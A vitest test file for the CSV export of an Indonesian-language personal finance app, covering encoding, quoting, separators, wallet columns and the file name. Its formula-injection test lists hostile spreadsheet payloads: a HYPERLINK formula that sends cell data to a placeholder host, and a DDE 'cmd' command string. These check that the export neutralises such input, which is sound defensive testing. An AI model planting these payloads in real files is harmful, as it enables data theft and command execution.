import { parse } from 'csv-parse/sync';
import { describe, expect, it } from 'vitest';
import { defaultWallet, type MoneyTransaction, type Wallet } from '../models/models';
import { localDateTime } from '../utils/date-time';
import { transactionsCsv, transactionsCsvName } from './transactions-csv';

/**
 * One character in a string; it becomes three bytes only when encoded as UTF-8.
 */
const bom = '\uFEFF';

/**
 * Months count from zero, so the sample's month 2 is written as 03. The changes are spread last
 * and therefore win.
 */
function transaction(changes: Partial<MoneyTransaction>): MoneyTransaction {
  return {
    id: 1,
    type: 'expense',
    amount: 25_000,
    categoryId: 1,
    categoryName: 'Makan',
    note: '',
    date: localDateTime(2026, 2, 15, 21, 30),
    ...changes,
  };
}

const tunai = defaultWallet;

/** The records of one wallet: the transactions alone. */
const alone = (transactions: readonly MoneyTransaction[]) => ({
  transactions,
  wallets: [tunai],
  transfers: [],
  walletAdjustments: [],
});

/** The file as a spreadsheet app reads it: a strict RFC 4180 reader, after the byte-order mark. */
function readBack(csv: string): string[][] {
  expect(csv.startsWith(bom)).toBe(true);
  // Both options are off so that a stray quote or a record with a differing number of fields
  // throws instead of being accepted.
  return parse(csv.slice(bom.length), { relax_quotes: false, relax_column_count: false });
}

describe('transactionsCsv', () => {
  it('writes a header and one record per transaction in the given order, CR LF after each', () => {
    const csv = transactionsCsv(
      alone([
        transaction({ id: 2, type: 'income', amount: 5_000_000, categoryName: 'Gaji', note: 'Maret' }),
        transaction({ id: 1, amount: 18_000, date: localDateTime(2026, 0, 2, 0, 5), note: 'Kopi' }),
      ]),
      'IDR',
    );
    expect(csv).toBe(
      `${bom}Tanggal,Jenis,Kategori,Nominal,Catatan,Mata uang\r\n` +
        '2026-03-15,Pemasukan,Gaji,5000000,Maret,IDR\r\n' +
        '2026-01-02,Pengeluaran,Makan,18000,Kopi,IDR\r\n',
    );
  });

  it('is UTF-8 with a byte-order mark once encoded, as a spreadsheet app needs it', () => {
    const bytes = new TextEncoder().encode(
      transactionsCsv(alone([transaction({ note: 'Nasi goreng 🍳' })]), 'IDR'),
    );
    expect([...bytes.slice(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    expect(new TextDecoder('utf-8', { fatal: true, ignoreBOM: true }).decode(bytes)).toContain('🍳');
  });

  it('writes a whole amount with no separators, however large', () => {
    const [, row] = readBack(
      transactionsCsv(alone([transaction({ amount: Number.MAX_SAFE_INTEGER })]), 'USD'),
    );
    expect(row?.[3]).toBe('9007199254740991');
  });

  const awkward = [
    'Makan, minum',
    'Kata "hemat"',
    'Baris satu\nbaris dua',
    'Baris satu\r\nbaris dua',
    '"',
    ',',
    'Tabungan 💰🏠',
    ' spasi di tepi ',
    '',
  ];

  it.each(awkward)('keeps %j as it is, in a category name and in a note', (text) => {
    const [header, row] = readBack(
      transactionsCsv(alone([transaction({ categoryName: text, note: text })]), 'IDR'),
    );
    expect(header).toEqual(['Tanggal', 'Jenis', 'Kategori', 'Nominal', 'Catatan', 'Mata uang']);
    expect(row).toEqual(['2026-03-15', 'Pengeluaran', text, '25000', text, 'IDR']);
  });

  const formulas = [
    '=HYPERLINK("http://contoh.test/?d="&A1,"Klik")',
    '+62 812',
    '-5000 utang',
    '@SUM(A1:A9)',
    '\t=1+1',
    '\r=1+1',
    "=cmd|' /C calc'!A0",
  ];

  it.each(formulas)('writes %j so that a spreadsheet shows it as text, never as a formula', (text) => {
    const [, row] = readBack(
      transactionsCsv(alone([transaction({ categoryName: text, note: text })]), 'IDR'),
    );
    // A leading apostrophe makes a spreadsheet take the cell as text; the rest stays as typed.
    expect(row?.[2]).toBe(`'${text}`);
    expect(row?.[4]).toBe(`'${text}`);
    for (const cell of row ?? []) expect(cell).not.toMatch(/^[=+\-@\t\r]/);
  });

  it('leaves texts that only hold those signs later on as they are', () => {
    const [, row] = readBack(transactionsCsv(alone([transaction({ note: 'Bayar 1+1 = 2 @warung' })]), 'IDR'));
    expect(row?.[4]).toBe('Bayar 1+1 = 2 @warung');
  });

  it('separates with semicolons when asked, quoting a cell that holds one', () => {
    const csv = transactionsCsv(
      alone([transaction({ note: 'Kopi; susu', categoryName: 'Makan, minum' })]),
      'IDR',
      ';',
    );
    expect(csv).toBe(
      `${bom}Tanggal;Jenis;Kategori;Nominal;Catatan;Mata uang\r\n` +
        '2026-03-15;Pengeluaran;"Makan, minum";25000;"Kopi; susu";IDR\r\n',
    );
  });

  it('writes only the header when there is no transaction', () => {
    expect(readBack(transactionsCsv(alone([]), 'IDR'))).toEqual([
      ['Tanggal', 'Jenis', 'Kategori', 'Nominal', 'Catatan', 'Mata uang'],
    ]);
  });
});

describe('transactionsCsv with several wallets', () => {
  const bca: Wallet = { id: 2, name: 'BCA', kind: 'bank', openingBalance: 200_000, archived: true };
  const day = (date: number, hour = 12) => localDateTime(2026, 2, date, hour);

  it("names each row's wallet in a last column, with transfers and reconciles as rows of their own, newest first", () => {
    const csv = transactionsCsv(
      {
        transactions: [
          transaction({ id: 3, amount: 2_500, categoryName: 'Lainnya', date: day(15), walletId: 2 }),
          transaction({ id: 1, amount: 18_000, note: 'Kopi', date: day(10) }),
        ],
        wallets: [tunai, bca],
        transfers: [
          { id: 1, fromWalletId: 2, toWalletId: 1, amount: 50_000, note: 'Tarik, tunai', date: day(15) },
        ],
        walletAdjustments: [{ id: 1, walletId: 2, amount: -1_500, note: '', date: day(12) }],
      },
      'IDR',
    );
    expect(readBack(csv)).toEqual([
      ['Tanggal', 'Jenis', 'Kategori', 'Nominal', 'Catatan', 'Mata uang', 'Dompet'],
      ['2026-03-15', 'Pengeluaran', 'Lainnya', '2500', '', 'IDR', 'BCA'],
      ['2026-03-15', 'Transfer', '', '50000', 'Tarik, tunai', 'IDR', 'BCA → Tunai'],
      ['2026-03-12', 'Penyesuaian saldo', '', '-1500', '', 'IDR', 'BCA'],
      ['2026-03-10', 'Pengeluaran', 'Makan', '18000', 'Kopi', 'IDR', 'Tunai'],
    ]);
  });

  it('guards a wallet name that a spreadsheet would run', () => {
    const [, row] = readBack(
      transactionsCsv(
        { ...alone([transaction({ walletId: 2 })]), wallets: [tunai, { ...bca, name: '=1+1' }] },
        'IDR',
      ),
    );
    expect(row?.[6]).toBe("'=1+1");
  });
});

describe('transactionsCsvName', () => {
  it('names the file by the local day and minute, with leading zeros', () => {
    // Month 2, day 5 and 9:07 become 0305 and 0907.
    expect(transactionsCsvName(localDateTime(2026, 2, 5, 9, 7))).toBe('lumora-transaksi-20260305-0907.csv');
  });
});
